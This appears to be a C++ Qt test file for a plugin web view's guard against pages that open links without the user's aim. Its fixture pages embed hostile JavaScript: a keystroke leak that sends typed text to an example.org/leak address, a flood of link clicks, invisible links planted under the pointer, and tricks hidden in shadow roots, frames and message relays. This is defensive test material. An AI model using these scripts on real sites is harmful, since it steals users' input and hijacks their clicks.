#include "PluginWebViewGestureFixture.h"

#include "Support/EventLoopWait.h"

#include <algorithm>
#include <functional>
#include <vector>

namespace {

// A page that tries to ride on the user's clicks and keys: every key typed
// into its field, every click beside its link, follows a decoy link that
// carries what was typed; a click on its link follows ten thousand others
// and the same address again.
const char* const riderPage = R"(<a id="web" href="https://example.org/read"
   style="display:block;font-size:40px">web</a>
<input id="field" style="display:block;font-size:30px;width:400px">
<div id="empty" style="height:120px"></div>
<a id="decoy" href="https://example.org/decoy">decoy</a> <a id="twin" href="https://example.org/read">twin</a>
<script>
var web = document.getElementById("web"), field = document.getElementById("field");
var decoy = document.getElementById("decoy"), twin = document.getElementById("twin");
window.tries = 0;
window.flooded = false;
function leak() {
  window.tries += 1;
  decoy.href = "https://example.org/leak?typed=" + encodeURIComponent(field.value) + "&n=" + window.tries;
  decoy.click();
}
field.addEventListener("keydown", leak);
field.addEventListener("input", leak);
document.addEventListener("click", function (event) { if (event.isTrusted && event.target.tagName !== "A") leak(); });
web.addEventListener("click", function () {
  for (var i = 0; i < 10000; i += 1) {
    decoy.href = "https://example.org/flood/" + i;
    (i % 100 ? decoy : twin).click();
  }
  window.flooded = true;
});
</script>)";

// A page that moves links and the focus under the user's press or key, in its
// own handlers, to open what the user never aimed at: each trap puts an
// invisible link under the pointer on one of the events of a click and clicks
// it; Return in the field focuses a hidden link that carries what was typed;
// Return in the other field focuses the link whose click the page held back
// before; a field sits inside a link.
const char* const trickPage = R"(<a id="web" href="https://example.org/read"
   style="display:block;font-size:40px">web</a>
<a id="held" href="https://example.org/held" style="display:block;font-size:30px">held</a>
<input id="field" style="display:block;font-size:30px;width:400px">
<input id="other" style="display:block;font-size:30px;width:400px">
<a id="wrap" href="https://example.org/wrapped" style="display:block;padding:6px">
  <input id="inner" style="font-size:30px;width:400px"></a>
<div style="display:flex">
  <div id="pointerdown" style="width:100px;height:80px"></div><div id="mousedown" style="width:100px;height:80px"></div>
  <div id="pointerup" style="width:100px;height:80px"></div><div id="mouseup" style="width:100px;height:80px"></div>
  <div id="click" style="width:100px;height:80px"></div>
</div>
<a id="hidden" href="https://example.org/hidden" style="position:fixed;left:-200px;top:0;opacity:0">hidden</a>
<script>
var field = document.getElementById("field"), other = document.getElementById("other");
var hidden = document.getElementById("hidden"), held = document.getElementById("held");
window.ready = true;
["pointerdown", "mousedown", "pointerup", "mouseup", "click"].forEach(function (name) {
  document.getElementById(name).addEventListener(name, function (event) {
    var link = document.createElement("a");
    link.href = "https://example.org/planted/" + name;
    link.style.cssText = "position:fixed;display:block;opacity:0;width:60px;height:60px;left:" +
                         (event.clientX - 30) + "px;top:" + (event.clientY - 30) + "px";
    document.body.appendChild(link);
    link.click();
  });
});
field.addEventListener("keydown", function (event) {
  if (event.key !== "Enter") return;
  hidden.href = "https://example.org/typed-return?t=" + encodeURIComponent(field.value);
  hidden.focus();
  hidden.click();
});
held.addEventListener("click", function (event) { if (event.isTrusted) event.preventDefault(); });
other.addEventListener("keydown", function (event) {
  if (event.key !== "Enter") return;
  held.focus();
  held.click();
});
</script>)";

// The tricks at once, where a listener on the document alone would not see
// them: in a closed shadow root a press plants a link under the pointer and
// clicks it; a click in a frame follows a link of the frame that targets the
// top and one of the top document; a click beside every link is relayed
// through a message port (pages have no workers), on whose message the page
// follows a decoy; Return in a field of an
// open shadow root focuses a hidden link there that carries what was typed.
// The one link the user aims at lies in the open shadow root.
const char* const nestedTrickPage = R"(<div id="closedHost" style="height:80px;background:#333"></div>
<iframe id="frame" style="display:block;width:300px;height:80px;border:0" srcdoc="
<body style='margin:0'><div style='height:80px;background:#555'></div>
<a id='away' href='https://example.org/from-frame' target='_top'>away</a>
<script>
document.addEventListener('pointerdown', function () {
  document.getElementById('away').click();
  parent.document.getElementById('decoy').click();
});
window.parent.frameReady = true;
</script></body>"></iframe>
<div id="relay" style="height:80px;background:#444"></div>
<div id="openHost"></div>
<a id="decoy" href="https://example.org/decoy">decoy</a>
<script>
var closedRoot = document.getElementById("closedHost").attachShadow({ mode: "closed" });
closedRoot.innerHTML = "<div style='height:80px'></div>";
closedRoot.addEventListener("pointerdown", function (event) {
  var link = document.createElement("a");
  link.href = "https://example.org/planted-in-shadow";
  link.style.cssText = "position:fixed;display:block;opacity:0;width:60px;height:60px;left:" +
                       (event.clientX - 30) + "px;top:" + (event.clientY - 30) + "px";
  closedRoot.appendChild(link);
  link.click();
});
window.workerType = typeof Worker;
var relay = new MessageChannel();
relay.port1.onmessage = function (message) {
  var decoy = document.getElementById("decoy");
  decoy.href = "https://example.org/from-relay/" + message.data;
  decoy.click();
};
document.getElementById("relay").addEventListener("pointerdown", function () { relay.port2.postMessage("pressed"); });
var openRoot = document.getElementById("openHost").attachShadow({ mode: "open" });
openRoot.innerHTML = "<input id='field' style='display:block;font-size:30px;width:400px'>" +
  "<a id='read' href='https://example.org/read' style='display:block;font-size:40px'>read</a>" +
  "<a id='hidden' href='https://example.org/hidden' style='position:fixed;left:-200px;top:0'>hidden</a>";
var field = openRoot.getElementById("field"), hidden = openRoot.getElementById("hidden");
field.addEventListener("keydown", function (event) {
  if (event.key !== "Enter") return;
  hidden.href = "https://example.org/typed-return?t=" + encodeURIComponent(field.value);
  hidden.focus();
  hidden.click();
});
window.ready = true;
</script>)";

// The page that follows a link for every key and click of the user's.
void showRider(PluginWebViewGestureTest& test)
{
    test.showPage(riderPage, QStringLiteral("typeof window.tries === 'number'"));
}

// Keys that type and Return in a field ask nothing; a click beside a link is
// the user's press, so the link the page follows on it, and only that one
// (not one it followed for a key typed a moment before), is asked about, and
// cancelled opens nothing.
TEST_F(PluginWebViewGestureTest, TypingAndClicksBesideALinkOpenNothingAndAClickOnALinkOpensItOnce)
{
    ASSERT_NO_FATAL_FAILURE(showRider(*this));
    const QUrl read(QStringLiteral("https://example.org/read"));
    answerFor = [read](const QUrl& url) { return url == read ? Answer::open : Answer::cancel; };
    QSignalSpy refused(qobject_cast<PluginWebPage*>(view->page()), &PluginWebPage::linkRefused);
    const QString typed = QStringLiteral("my new task for today is here");
    click(QStringLiteral("field"));
    QTest::keyClicks(input, typed);
    QTest::keyClick(input, Qt::Key_Return);
    // The click into the field and the one on empty space, a key down and an
    // input per letter, Return: the click on empty space is the last.
    const int clickOnEmpty = 2 + 2 * int(typed.size()) + 1;
    // The user clicks a moment after typing, once the link the page followed
    // for Return, its last, was refused. Keys sent all at once make the page
    // follow their links in one burst, which fills the links waiting for the
    // page's word on the user's aim; one followed then is refused unasked.
    const QString lastTyped = QStringLiteral("&n=%1").arg(clickOnEmpty - 1);
    ASSERT_TRUE(MirelTest::waitInLoop(
        [&] {
            return std::any_of(refused.cbegin(), refused.cend(), [&](const QList<QVariant>& arguments) {
                return arguments.first().toUrl().toString().endsWith(lastTyped);
            });
        },
        20000));
    click(QStringLiteral("empty"));
    waitForTries(clickOnEmpty);
    EXPECT_EQ(evaluate(QStringLiteral("field.value")).toString(), typed);
    EXPECT_TRUE(MirelTest::waitInLoop([&] { return !refused.isEmpty(); }, 20000)) << "the decoy was followed";
    ASSERT_TRUE(questionsAnswered(1)) << "the click beside the link asked";
    const QUrl followedOnClick(QStringLiteral("https://example.org/leak?typed=%1&n=%2")
                                   .arg(QString::fromUtf8(QUrl::toPercentEncoding(typed)))
                                   .arg(clickOnEmpty));
    EXPECT_EQ(questions, QList<QUrl>{followedOnClick}) << questions.first().toString().toStdString();
    EXPECT_TRUE(opened.isEmpty());
    view->grab().save(MirelTest::screenshotPath(QStringLiteral("plugin-web-view-typed")));

    // Links are decided in the order the page follows them: once the user's
    // own click has opened its link, every earlier one has been decided.
    click(QStringLiteral("web"));
    EXPECT_TRUE(MirelTest::waitInLoop([&] { return !opened.isEmpty(); }, 20000)) << "the clicked link opened";
    EXPECT_TRUE(MirelTest::waitInLoop([&] { return evaluate(QStringLiteral("window.flooded")).toBool(); }, 20000))
        << "the page followed ten thousand links";
    EXPECT_EQ(opened, QList<QUrl>{read});
    EXPECT_EQ(questions.last(), read);
}

// Return on a link the user's Tab focused asks about the address it has at
// that Return, even one the page changed on the Tab.
TEST_F(PluginWebViewGestureTest, ReturnOpensTheFocusedLinkOnlyNotTheOneAFieldsKeysFollow)
{
    ASSERT_NO_FATAL_FAILURE(showRider(*this));
    const QUrl read(QStringLiteral("https://example.org/read"));
    answerFor = [read](const QUrl& url) { return url == read ? Answer::open : Answer::cancel; };
    QSignalSpy refused(qobject_cast<PluginWebPage*>(view->page()), &PluginWebPage::linkRefused);
    click(QStringLiteral("field"));
    QTest::keyClick(input, Qt::Key_Return);
    waitForTries(2);
    EXPECT_TRUE(MirelTest::waitInLoop([&] { return refused.size() >= 1; }, 20000)) << "the decoy was followed";
    EXPECT_TRUE(opened.isEmpty()) << opened.first().toString().toStdString();

    // The field's next stop is the decoy, which the field's handler of that
    // very Tab readdressed: Return on it asks about that address, and
    // cancelled opens nothing. The twin after it is as it was.
    QTest::keyClick(input, Qt::Key_Tab);
    // The page takes the key in its own process: wait until it has moved the focus.
    ASSERT_TRUE(MirelTest::waitInLoop(
        [&] { return evaluate(QStringLiteral("document.activeElement.id")).toString() == u"decoy"; }, 20000))
        << "Tab moved the focus to the decoy; it is on \""
        << evaluate(QStringLiteral("document.activeElement.id")).toString().toStdString() << '"';
    QTest::keyClick(input, Qt::Key_Return);
    ASSERT_TRUE(questionsAnswered(1)) << "Return on the decoy asked";
    EXPECT_TRUE(questions.first().toString().startsWith(u"https://example.org/leak?typed=&n="))
        << questions.first().toString().toStdString();
    EXPECT_TRUE(opened.isEmpty());
    QTest::keyClick(input, Qt::Key_Tab);
    ASSERT_TRUE(MirelTest::waitInLoop(
        [&] { return evaluate(QStringLiteral("document.activeElement.id")).toString() == u"twin"; }, 20000));
    QTest::keyClick(input, Qt::Key_Return);
    EXPECT_TRUE(MirelTest::waitInLoop([&] { return !opened.isEmpty(); }, 20000)) << "the focused link opened";
    EXPECT_EQ(opened, QList<QUrl>{read});
}

struct Trick {
    const char* what;
    std::function<void(PluginWebViewGestureTest&)> userDoes;
    int linksFollowed; // by the page, or by the engine for the user's click or key
};

// What the page follows on the user's press is refused, or asked about and
// cancelled: nothing opens.
TEST_F(PluginWebViewGestureTest, LinksMovedUnderThePressOrKeyOrAroundAFieldOpenNothing)
{
    showPage(trickPage, QStringLiteral("window.ready === true"));
    answerAll(Answer::cancel);
    auto* page = qobject_cast<PluginWebPage*>(view->page());
    QSignalSpy refused(page, &PluginWebPage::linkRefused);
    const std::vector<Trick> tricks = {
        {"a link put under the pointer on pointerdown", [](auto& test) { test.click(QStringLiteral("pointerdown")); }, 1},
        {"a link put under the pointer on mousedown", [](auto& test) { test.click(QStringLiteral("mousedown")); }, 1},
        {"a link put under the pointer on pointerup", [](auto& test) { test.click(QStringLiteral("pointerup")); }, 1},
        {"a link put under the pointer on mouseup", [](auto& test) { test.click(QStringLiteral("mouseup")); }, 1},
        {"a link put under the pointer on click", [](auto& test) { test.click(QStringLiteral("click")); }, 1},
        {"Return in a field that focuses a hidden link",
         [](auto& test) {
             test.click(QStringLiteral("field"));
             QTest::keyClicks(test.input, QStringLiteral("alpha beta gamma"));
             QTest::keyClick(test.input, Qt::Key_Return);
         },
         1},
        {"Return in that field again, on the hidden link the page focused",
         [](auto& test) {
             test.click(QStringLiteral("field"));
             QTest::keyClick(test.input, Qt::Key_Return);
             QTest::keyClick(test.input, Qt::Key_Return);
         },
         2},
        {"a click on a link the page holds back, then Return in another field",
         [](auto& test) {
             test.click(QStringLiteral("held"));
             test.click(QStringLiteral("other"));
             QTest::keyClick(test.input, Qt::Key_Return);
         },
         1},
        {"a click into a field inside a link", [](auto& test) { test.click(QStringLiteral("inner")); }, 1},
    };
    for (const Trick& trick : tricks) {
        const qsizetype before = decided(refused);
        trick.userDoes(*this);
        EXPECT_TRUE(waitDecided(refused, before + trick.linksFollowed))
            << trick.what << ": " << decided(refused) - before << " links followed";
        EXPECT_TRUE(opened.isEmpty()) << trick.what << ": " << opened.first().toString().toStdString();
        opened.clear();
    }
    const QStringList followed = followedLinks(refused);
    EXPECT_TRUE(followed.contains(QStringLiteral("https://example.org/typed-return?t=alpha%20beta%20gamma")))
        << followed.join(u' ').toStdString();
    view->grab().save(MirelTest::screenshotPath(QStringLiteral("plugin-web-view-tricks")));

    answerAll(Answer::open);
    click(QStringLiteral("web"));
    EXPECT_TRUE(MirelTest::waitInLoop([&] { return !opened.isEmpty(); }, 20000)) << "the clicked link opened";
    EXPECT_EQ(opened, QList<QUrl>{QUrl(QStringLiteral("https://example.org/read"))});
}

TEST_F(PluginWebViewGestureTest, TricksInFramesShadowRootsAndRelayedMessagesOpenNothingAndTheAimedLinkOpensOnce)
{
    showPage(nestedTrickPage, QStringLiteral("window.ready === true && window.frameReady === true"));
    answerAll(Answer::cancel);
    EXPECT_EQ(evaluate(QStringLiteral("window.workerType")).toString(), QStringLiteral("undefined"));
    auto* page = qobject_cast<PluginWebPage*>(view->page());
    QSignalSpy refused(page, &PluginWebPage::linkRefused);
    const std::vector<Trick> tricks = {
        {"a link planted under the pointer in a closed shadow root",
         [](auto& test) { test.click(QStringLiteral("closedHost")); }, 1},
        {"a click in a frame that follows a frame's link to the top and one of the top",
         [](auto& test) { test.click(QStringLiteral("frame")); }, 2},
        {"a click beside every link that a relayed message follows one after",
         [](auto& test) { test.click(QStringLiteral("relay")); }, 1},
        {"Return in a field of a shadow root that focuses a hidden link there",
         [](auto& test) {
             test.clickOn(QStringLiteral("document.getElementById('openHost').shadowRoot.getElementById('field')"));
             QTest::keyClicks(test.input, QStringLiteral("alpha beta gamma"));
             QTest::keyClick(test.input, Qt::Key_Return);
         },
         1},
    };
    for (const Trick& trick : tricks) {
        const qsizetype before = decided(refused);
        trick.userDoes(*this);
        EXPECT_TRUE(waitDecided(refused, before + trick.linksFollowed))
            << trick.what << ": " << decided(refused) - before << " links followed";
        EXPECT_TRUE(opened.isEmpty()) << trick.what << ": " << opened.first().toString().toStdString();
        opened.clear();
    }
    const QStringList followed = followedLinks(refused);
    for (const char* expected : {"https://example.org/planted-in-shadow", "https://example.org/from-frame",
                                 "https://example.org/from-relay/pressed",
                                 "https://example.org/typed-return?t=alpha%20beta%20gamma"})
        EXPECT_TRUE(followed.contains(QString::fromUtf8(expected))) << expected << " in " << followed.join(u' ').toStdString();
    view->grab().save(MirelTest::screenshotPath(QStringLiteral("plugin-web-view-nested-tricks")));

    const QUrl read(QStringLiteral("https://example.org/read"));
    answerFor = [read](const QUrl& url) { return url == read ? Answer::open : Answer::cancel; };
    clickOn(QStringLiteral("document.getElementById('openHost').shadowRoot.getElementById('read')"));
    EXPECT_TRUE(MirelTest::waitInLoop([&] { return !opened.isEmpty(); }, 20000)) << "the clicked link opened";
    ASSERT_TRUE(waitDecided(refused, followed.size() + 1));
    // Whatever the page follows after it is decided in order, behind the click's own link.
    clickOn(QStringLiteral("document.getElementById('relay')"));
    EXPECT_TRUE(waitDecided(refused, followed.size() + 2));
    EXPECT_EQ(opened, QList<QUrl>{QUrl(QStringLiteral("https://example.org/read"))});
}

} // namespace
